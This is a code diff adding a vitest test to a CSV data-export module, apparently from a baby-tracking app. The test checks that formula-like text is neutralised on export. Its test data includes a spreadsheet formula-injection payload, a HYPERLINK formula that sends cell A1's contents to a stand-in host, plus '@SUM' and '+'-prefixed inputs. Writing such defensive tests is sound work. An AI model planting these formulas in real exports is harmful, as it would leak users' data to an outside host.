@@ -2,6 +2,7 @@ import { expect, test, vi } from 'vitest'
 import { toDbObj } from '~/commons/dispatch'
 import { allTrackTypeKeyz } from '~/commons/keyz'
 import type { Track, TrackDbObj, TrackTypeKey } from '~/commons/types'
+import { Decimal } from '~/util/decimal'
 import { ExportDataSink, ExportDataSource, exportUserData } from './exportUserData'
 import { exportCsvData } from './index'
 import { kindz, parseCsv } from './testing/examples'
@@ -103,6 +104,20 @@ test('a day is written as it is stored, whatever this device makes of it', async
     ['2026-03-01 00:00:00', String(days[0])],
     ['2026-02-28 23:00:00', String(days[1])],
   ])
+})
+
+test('no text becomes a formula, wherever it stands, and a number stays one', async () => {
+  const formula = '=HYPERLINK("http://x.test?"&A1)'
+  const [, note, phone, food, vitals] = await exported([
+    store('DIAPER', { note: formula }),
+    store('DIAPER', { note: '+1 555 0100' }),
+    store('FEED.SOLID', { foodz: { '@SUM(A1)': {} } }),
+    store('MEDICAL.MEDICINE', { temperature: Decimal('-0.5'), temperatureUnitKey: 'C' }),
+  ])
+  expect(note).toContain(`'${formula}`)
+  expect(phone).toContain("'+1 555 0100")
+  expect(food).toContain("'@SUM(A1)")
+  expect(vitals).toContain('-0.5')
 })
 
 test('nothing is written when a field would be lost', async () => {
